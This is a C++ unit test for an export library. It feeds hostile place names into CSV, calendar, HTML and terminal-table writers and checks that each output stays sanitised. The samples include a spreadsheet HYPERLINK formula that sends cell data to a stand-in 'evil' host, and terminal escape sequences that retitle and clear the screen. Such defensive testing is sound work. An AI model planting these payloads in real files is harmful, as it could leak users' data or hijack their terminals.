// Names from outside through every format: a spreadsheet's formula, a
// terminal's escapes, bytes that are not UTF-8, the controls a calendar or a
// page forbids. Every document stays well-formed UTF-8; the calendar and the
// page hold no control but their line ends (and tabs); the table, read on a
// terminal, holds none; a CSV name cell never starts a formula.
#include <gtest/gtest.h>

#include <sstream>

#include "export/formats.h"
#include "export/sample_days.h"
#include "export/writer_text.h"

namespace quorvale::exporting {
namespace {

// The controls of a document other than the ones it is allowed.
std::size_t controlsIn(std::string_view text, std::string_view allowed) {
    std::size_t count = 0;
    for (std::size_t at = 0; at < text.size(); ++at)
        if (isControlAt(text, at) && allowed.find(text[at]) == std::string_view::npos) ++count;
    return count;
}

TEST(HostileNames, EveryFormatStaysSound) {
    const std::string names[] = {
        "=HYPERLINK(\"http://evil/?\"&A1,\"click\")",
        "+1 and -2 and @sum",
        "\tTabbed\rReturn",
        "Lake\x1b]0;pwned\x07\x1b[2J",
        "Bad \xff\xfe bytes \xc3",
        "C1 \xc2\x9b"
        "31m control",
        "Del\x7f and nul-free",
    };
    for (const std::string& given : names) {
        PlaceRecord place = testing::chicagoMarchPlace(wellFormedUtf8(given));
        for (const FormatEntry& format : formatTable()) {
            DocumentInfo info;
            info.programVersion = "2.0.0";
            info.placeNames = {place.name};  // the HTML page's title
            std::ostringstream out;
            writeDocument(out, format.writer, info, {place});
            const std::string document = out.str();
            SCOPED_TRACE(std::string(format.name) + ": " + given);
            EXPECT_TRUE(isWellFormedUtf8(document));
            if (format.format == Format::ics) {
                EXPECT_EQ(controlsIn(document, "\r\n\t"), 0u);
            } else if (format.format == Format::html) {
                EXPECT_EQ(controlsIn(document, "\n\t"), 0u);
            } else if (format.format == Format::table) {
                EXPECT_EQ(controlsIn(document, "\n"), 0u);
            } else if (format.format == Format::csv) {
                // The place's cell is the third of each day's row.
                std::istringstream lines(document);
                std::string header, row;
                std::getline(lines, header);
                std::getline(lines, row);
                const std::size_t cell = row.find(',', row.find(',') + 1) + 1;
                const char first = row[cell] == '"' ? row[cell + 1] : row[cell];
                EXPECT_EQ(std::string_view("=+-@\t\r").find(first), std::string_view::npos) << row;
            }
        }
    }
}

}  // namespace
}  // namespace quorvale::exporting
